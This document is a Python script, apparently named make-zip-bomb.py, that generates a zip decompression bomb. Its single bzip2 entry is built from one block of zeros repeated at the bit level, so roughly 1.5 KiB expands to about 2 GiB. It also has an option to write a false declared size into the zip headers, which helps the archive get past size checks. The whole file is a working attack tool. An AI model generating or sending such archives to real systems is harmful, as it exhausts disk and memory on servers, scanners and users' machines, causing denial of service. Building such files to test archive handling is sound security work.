#!/usr/bin/env python3
"""Writes a zip archive of one bzip2 entry that unpacks to about 2 GiB of
zeros from about 1.5 KiB: one compressed block of zeros, repeated at the
bit level, so the archive is made in a second instead of compressing 2 GiB.

    make-zip-bomb.py OUTPUT ENTRY_NAME [--blocks N] [--declared-size BYTES]

--declared-size writes that size into the headers instead of the true one,
as an archive that lies about its contents would.
"""
import argparse
import bz2
import struct
import zlib

BLOCK_MAGIC = format(0x314159265359, "048b")
END_MAGIC = format(0x177245385090, "048b")


def bits_of(data):
    return "".join(format(b, "08b") for b in data)


def bytes_of(bits):
    bits += "0" * (-len(bits) % 8)
    return bytes(int(bits[i:i + 8], 2) for i in range(0, len(bits), 8))


def stream_of(block, count):
    """A bzip2 stream of `count` copies of one block, with its combined CRC."""
    block_crc = int(block[48:80], 2)
    combined = 0
    for _ in range(count):
        combined = ((combined << 1) | (combined >> 31)) & 0xFFFFFFFF
        combined ^= block_crc
    return bytes_of(bits_of(b"BZh9") + block * count + END_MAGIC + format(combined, "032b"))


def crc_of_zeros(size):
    crc = 0
    chunk = bytes(64 << 20)
    while size > 0:
        step = min(size, len(chunk))
        crc = zlib.crc32(chunk[:step] if step < len(chunk) else chunk, crc)
        size -= step
    return crc


def main():
    parser = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
    parser.add_argument("output")
    parser.add_argument("entry")
    parser.add_argument("--blocks", type=int, default=47)
    parser.add_argument("--declared-size", type=int)
    args = parser.parse_args()

    # Zeros for two full blocks and a short one; the first block is whole.
    bits = bits_of(bz2.compress(bytes(100 << 20), 9))
    first = bits.find(BLOCK_MAGIC)
    second = bits.find(BLOCK_MAGIC, first + len(BLOCK_MAGIC))
    block = bits[first:second]
    block_size = len(bz2.decompress(stream_of(block, 1)))

    data = stream_of(block, args.blocks)
    size = block_size * args.blocks
    crc = crc_of_zeros(size)
    declared = size if args.declared_size is None else args.declared_size
    name = args.entry.encode()
    # Version 4.6 and method 12: bzip2.
    local = struct.pack("<IHHHHHIIIHH", 0x04034B50, 46, 0, 12, 0, 0x21, crc, len(data), declared, len(name), 0)
    central = struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 0x031E, 46, 0, 12, 0, 0x21, crc, len(data), declared,
                          len(name), 0, 0, 0, 0, 0o100644 << 16, 0)
    body = local + name + data
    directory = central + name
    end = struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, 1, 1, len(directory), len(body), 0)
    with open(args.output, "wb") as f:
        f.write(body + directory + end)


if __name__ == "__main__":
    main()
